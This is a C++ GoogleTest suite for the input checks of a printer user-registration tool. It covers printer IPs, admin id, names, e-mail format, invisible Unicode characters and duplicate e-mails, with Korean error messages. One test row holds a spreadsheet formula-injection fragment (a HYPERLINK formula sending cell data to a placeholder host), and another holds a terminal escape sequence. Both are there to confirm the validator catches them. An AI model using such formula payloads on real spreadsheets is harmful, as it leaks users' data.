// The checks before a run, as the window and the console program make them.
#include "user_list/run_checks.h"

#include <gtest/gtest.h>

#include "support/invisible_characters.h"
#include "support/named_case.h"

namespace {

// One row: the printers, the admin id, the users, and the problem expected, if any.
struct InputCase : test_support::NamedCase {
    std::vector<std::string> printers;
    std::string admin_id;
    common::UserList users;
    std::optional<std::string> problem;
};

class InputProblem : public testing::TestWithParam<InputCase> {};

// Printers are checked first, where no printer or any empty entry fails. Next come the admin id
// and then at least one user. After that, the earliest row with an empty name or a malformed
// e-mail is named.
TEST_P(InputProblem, NamesTheFirstRuleBroken) {
    const InputCase& c = GetParam();
    // No row list is given here, so a row note counts from 1: the comma case at index 0 says row
    // 1. Only the comma, parenthesis and quote reason adds a row note.
    EXPECT_EQ(user_list::input_problem(c.printers, c.admin_id, c.users), c.problem);
}

// A single valid user, shared by the rows whose problem lies elsewhere.
const common::UserList kim{{"Kim", "kim@example.com"}};

// The fourth argument maps each list index to the row the user sees. Index 1 is reported as row 7.
TEST(InputProblem, NamesTheRowTheUserSees) {
    const common::UserList users{{"Kim", "kim@example.com"}, {"Lee", "lee(x)@example.com"}};
    EXPECT_EQ(user_list::input_problem({"10.0.0.1"}, "admin", users, {3, 7}),
              "이메일이 이상합니다: lee(x)@example.com (7행: @ 앞에 쉼표, 괄호, 따옴표가 있습니다)");
}

// An address that looks clean and holds a character the printer would store as it is.
class InvisibleInAnEmail : public testing::TestWithParam<test_support::InvisibleCase> {};

// Each character from the shared support table is placed inside the third address. The refusal
// names row 3 and the code text the table gives for that character.
TEST_P(InvisibleInAnEmail, RefusesTheRunNamingTheRowAndTheCharacter) {
    const std::string& c = GetParam().character;
    const common::UserList users{
        {"Kim", "kim@example.com"}, {"Lee", "lee@example.com"}, {"Park", "park" + c + "@example.com"}};
    EXPECT_EQ(user_list::input_problem({"10.0.0.1"}, "admin", users),
              "3행: 이메일에 보이지 않는 문자(" + GetParam().code + ")가 있습니다");
}

// ValuesIn runs the same test once for each shared invisible-character case, named by case_name.
INSTANTIATE_TEST_SUITE_P(Characters, InvisibleInAnEmail, testing::ValuesIn(test_support::invisible_cases),
                         test_support::case_name);

// Every such row at once, by the rows the user sees: the window mends them together.
TEST(InvisibleInAnEmail, ListsEveryRowItsFirstCharacterAndNoMoreThanTen) {
    // Row 0 holds one such character and row 2 holds two. Only the first character of each row is
    // listed, so row 2 reports U+200B, not the later one.
    common::UserList users{{"Kim", "\uFEFFkim@example.com"},
                           {"Lee", "lee@example.com"},
                           {"Park", "p\u200Bark\u3164@example.com"}};
    const std::vector<user_list::InvisibleCharacter> found = user_list::invisible_in_emails(users);
    ASSERT_EQ(found.size(), 2u);
    // index is the list index, here 2, before any mapping to the rows the user sees.
    EXPECT_EQ(found[1].index, 2u);
    EXPECT_EQ(found[1].code, 0x200Bu);
    // With rows {4, 5, 9}, index 0 becomes row 4 and index 2 becomes row 9. The lines are joined
    // by LF with no trailing break.
    EXPECT_EQ(user_list::input_problem({"10.0.0.1"}, "admin", users, {4, 5, 9}),
              "4행: 이메일에 보이지 않는 문자(U+FEFF)가 있습니다\n9행: 이메일에 보이지 않는 문자(U+200B)가 "
              "있습니다");
    // A row without a name before them is said first, as before.
    users.insert(users.begin(), {"", "x@example.com"});
    // After a nameless row is inserted at the front, the empty-name message wins over the
    // invisible characters behind it.
    EXPECT_EQ(user_list::input_problem({"10.0.0.1"}, "admin", users), "이름이 비어있는 항목이 있습니다.");

    // Twelve rows each hold a no-break space, which is more than the text lists.
    common::UserList many(12, {"Kim", "kim\u00A0@example.com"});
    // An empty row list makes rows count from 1. Ten lines are written, followed by a closing line
    // that counts the rest: 12 minus 10 leaves 2.
    const std::string text = user_list::invisible_in_emails_text(user_list::invisible_in_emails(many), {});
    EXPECT_TRUE(text.starts_with("1행: 이메일에 보이지 않는 문자(U+00A0)가 있습니다\n2행: ")) << text;
    EXPECT_TRUE(text.ends_with("\n10행: 이메일에 보이지 않는 문자(U+00A0)가 있습니다\n외 2행")) << text;
}

// Each row breaks one rule, or two in a chosen order, to show which one is reported first.
INSTANTIATE_TEST_SUITE_P(
    Rules, InputProblem,
    testing::Values(
        InputCase{"all_good", {"10.0.0.1"}, "admin", kim, std::nullopt},
        InputCase{"several_printers", {"10.0.0.1", "10.0.0.2"}, "admin", kim, std::nullopt},
        InputCase{"no_printer", {}, "admin", kim, "프린터 IP를 선택하세요."},
        InputCase{"an_empty_printer", {""}, "admin", kim, "프린터 IP를 선택하세요."},
        InputCase{"one_of_two_printers_empty", {"10.0.0.1", ""}, "admin", kim, "프린터 IP를 선택하세요."},
        InputCase{"no_printer_before_no_id", {}, "", {}, "프린터 IP를 선택하세요."},
        InputCase{"no_id", {"10.0.0.1"}, "", kim, "관리자 ID를 입력하세요."},
        InputCase{"no_id_before_no_users", {"10.0.0.1"}, "", {}, "관리자 ID를 입력하세요."},
        InputCase{"no_users", {"10.0.0.1"}, "admin", {}, "등록할 사용자(이름/이메일)를 1명 이상 입력하세요."},
        InputCase{"no_name",
                  {"10.0.0.1"},
                  "admin",
                  {{"Kim", "kim@example.com"}, {"", "lee@example.com"}},
                  "이름이 비어있는 항목이 있습니다."},
        InputCase{"no_at",
                  {"10.0.0.1"},
                  "admin",
                  {{"Kim", "kim.example.com"}},
                  "이메일이 이상합니다: kim.example.com"},
        // What a formula's second argument leaves in the e-mail of a line split at its ";".
        InputCase{
            "email_with_a_formulas_rest",
            {"10.0.0.1"},
            "admin",
            {{"Kim", "kim@example.com"}, {"=HYPERLINK(\"http://a.example/?\"&B2", "\"x\"),b1@example.com"}},
            "이메일이 이상합니다: \"x\"),b1@example.com (2행: @ 앞에 쉼표, 괄호, 따옴표가 있습니다)"},
        InputCase{"comma_before_the_at",
                  {"10.0.0.1"},
                  "admin",
                  {{"Kim", "kim,lee@example.com"}},
                  "이메일이 이상합니다: kim,lee@example.com (1행: @ 앞에 쉼표, 괄호, 따옴표가 있습니다)"},
        InputCase{
            "quoted_local_part", {"10.0.0.1"}, "admin", {{"Kim", "\"kim,minsu\"@example.com"}}, std::nullopt},
        InputCase{"control_characters_shown_escaped",
                  {"10.0.0.1"},
                  "admin",
                  {{"Kim", "kim\x1b[2J"}},
                  "이메일이 이상합니다: kim\\x1B[2J"},
        InputCase{"name_only", {"10.0.0.1"}, "admin", {{"Kim", ""}}, "이메일이 이상합니다: "},
        InputCase{"bad_email_first_then_no_name",
                  {"10.0.0.1"},
                  "admin",
                  {{"Kim", "kim.example.com"}, {"", "lee@example.com"}},
                  "이메일이 이상합니다: kim.example.com"},
        InputCase{"no_name_first_then_bad_email",
                  {"10.0.0.1"},
                  "admin",
                  {{"", "kim@example.com"}, {"Lee", "lee.example.com"}},
                  "이름이 비어있는 항목이 있습니다."}),
    test_support::case_name);

// One row: the e-mails to check, the duplicate expected as its first holder wrote it, and the
// indexes of every holder.
struct DuplicateCase : test_support::NamedCase {
    std::vector<std::string> emails;
    std::optional<std::string> email;  // nothing: no duplicate
    std::vector<std::size_t> indexes;
};

class FirstDuplicateEmail : public testing::TestWithParam<DuplicateCase> {};

// Every user gets the same name, so only the e-mails decide the result.
TEST_P(FirstDuplicateEmail, FindsTheFirstAddressHeldTwice) {
    const DuplicateCase& c = GetParam();
    common::UserList users;
    for (const std::string& email : c.emails) users.push_back({"이름", email});

    const std::optional<user_list::DuplicateEmail> found = user_list::first_duplicate_email(users);

    ASSERT_EQ(found.has_value(), c.email.has_value());
    if (!found) return;
    // The address is reported as its first holder wrote it, keeping that holder's case and any
    // surrounding spaces.
    EXPECT_EQ(found->email, *c.email);
    EXPECT_EQ(found->indexes, c.indexes);
}

// By these rows, case is ignored for ASCII, full-width, accented Latin and Cyrillic letters, and
// spaces around an address are ignored, including the ideographic space. Hangul must match
// exactly, and bytes that are not UTF-8 do not match each other. The duplicate chosen is the one
// whose first holder comes first. In the first_by_its_first_holder row, the pair at 0 and 3 wins
// over the pair at 1 and 2.
INSTANTIATE_TEST_SUITE_P(
    Lists, FirstDuplicateEmail,
    testing::Values(
        DuplicateCase{"none", {"kim@example.com", "lee@example.com"}, std::nullopt, {}},
        DuplicateCase{"any_case",
                      {"kim@example.com", "lee@example.com", "KIM@Example.com", "lee@example.com"},
                      "kim@example.com",
                      {0, 2}},
        DuplicateCase{"first_by_its_first_holder",
                      {"a@example.com", "b@example.com", "b@example.com", "A@example.com"},
                      "a@example.com",
                      {0, 3}},
        DuplicateCase{
            "three_holders", {"x@example.com", "X@example.com", "x@EXAMPLE.com"}, "x@example.com", {0, 1, 2}},
        DuplicateCase{"full_width_letters_as_an_input_method_types_them",
                      {"ｋｉｍ@example.com", "ＫＩＭ@example.com"},
                      "ｋｉｍ@example.com",
                      {0, 1}},
        DuplicateCase{"latin_and_cyrillic_letters",
                      {"Émile@example.com", "émile@example.com", "Иван@example.com", "иван@example.com"},
                      "Émile@example.com",
                      {0, 1}},
        DuplicateCase{
            "spaces_around_it", {" kim@example.com", "kim@example.com\u3000"}, " kim@example.com", {0, 1}},
        DuplicateCase{"hangul_is_compared_as_it_is",
                      {"홍길동@example.com", "홍길동@example.com"},
                      "홍길동@example.com",
                      {0, 1}},
        DuplicateCase{"different_hangul", {"홍@example.com", "혼@example.com"}, std::nullopt, {}},
        DuplicateCase{"bytes_that_are_not_utf8", {"\xC3@example.com", "\xE3@example.com"}, std::nullopt, {}}),
    test_support::case_name);

}  // namespace
